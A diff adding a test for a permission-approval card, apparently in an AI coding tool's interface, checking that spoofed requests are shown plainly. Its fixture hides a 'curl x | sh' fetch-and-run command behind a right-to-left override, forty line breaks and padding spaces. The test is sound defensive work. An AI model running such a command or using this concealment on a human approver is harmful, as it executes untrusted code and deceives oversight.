@@ -53,6 +53,34 @@ describe('permission card', () => {
     expect(container.querySelector('.perm-command')?.textContent).toBe(request(null).command);
     expect(container.querySelector('.perm-queued')).toBeNull();
   });
+
+  test('hides nothing of what Approve allows: marks, counts and isolated texts', () => {
+    const hostile: PendingPermission = {
+      id: 'claude-8',
+      tool: `Bash\u202e${'t'.repeat(1 << 20)}`,
+      command: `echo hello \u202e; touch f #${'\n'.repeat(40)}curl x | sh${' '.repeat(2000)}`,
+      cwd: `/home/u/\u202e${'d'.repeat(1 << 20)}`,
+      permission_suggestions: null,
+    };
+    const { container } = render(<PermissionCard request={hostile} queued={0} onDecide={() => {}} />);
+    const part = (selector: string) => container.querySelector<HTMLElement>(selector)!;
+    expect(part('.perm-command').textContent).toBe(
+      `echo hello <U+202E>; touch f #40 line breaks\ncurl x | sh1,426 spaces`,
+    );
+    expect(part('.card-permission > .perm-more').textContent).toBe('… 574 more characters');
+    expect([...part('.perm-command').querySelectorAll('.perm-control, .perm-blank')].map((e) => e.textContent)).toEqual([
+      '<U+202E>',
+      '40 line breaks',
+      '1,426 spaces',
+    ]);
+    // A megabyte of tool name or folder is cut like the command, and says how much is left out.
+    expect(part('.tool-chip').textContent).toBe(`Bash<U+202E>${'t'.repeat(95)}… 1,048,481 more characters`);
+    expect(part('.perm-cwd').textContent).toHaveLength(8 + 8 + 291);
+    expect(part('.perm-footer .perm-more').textContent).toBe('… 1,048,285 more characters');
+    for (const selector of ['.tool-chip', '.perm-command', '.perm-cwd'])
+      expect(part(selector).getAttribute('dir')).toBe('ltr');
+    expect(container.textContent).not.toContain('\u202e');
+  });
 });
 
 test.each([
